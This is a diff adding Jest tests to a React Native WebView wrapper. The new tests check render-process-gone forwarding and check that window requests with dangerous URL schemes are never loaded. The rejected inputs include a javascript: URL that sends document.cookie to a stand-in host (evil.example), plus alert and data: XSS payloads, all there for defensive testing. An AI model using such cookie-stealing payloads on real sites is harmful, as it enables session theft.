@@ -173,6 +173,14 @@ describe('NativeWebView', () => {
     );
     expect(props().source).toBe(first);
   });
+  it("hands the library's render-process-gone event on", () => {
+    const { props, callbacks } = setUp();
+    let gone = 0;
+    callbacks.onRenderProcessGone = () => (gone += 1);
+    props().onRenderProcessGone({ nativeEvent: { didCrash: false } });
+    expect(gone).toBe(1);
+  });
+
   it('keeps the page unzoomable and lets no window open by itself', () => {
     const { props } = setUp();
     expect(props()).toMatchObject({
@@ -201,6 +209,19 @@ describe('NativeWebView', () => {
     expect(jest.mocked(Commands.loadUrl).mock.calls.map((call) => call[1])).toEqual(
       loads ? ['https://tracking.example.com/help'] : [],
     );
+  });
+
+  test.each([
+    'javascript://tracking.example.com/%0Afetch("https://evil.example/?"+document.cookie)',
+    'JavaScript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'intent://tracking.example.com/#Intent;scheme=https;end',
+    'com.qx.pavoreno://tracking.example.com/account',
+  ])('never loads a window request for %s, even when the policy allows it', (url) => {
+    const { props } = setUp(() => 'allow');
+    jest.mocked(Commands.loadUrl).mockClear();
+    props().onOpenWindow({ nativeEvent: { targetUrl: url } });
+    expect(Commands.loadUrl).not.toHaveBeenCalled();
   });
 
   it('keeps a window request from loading when the policy throws', () => {
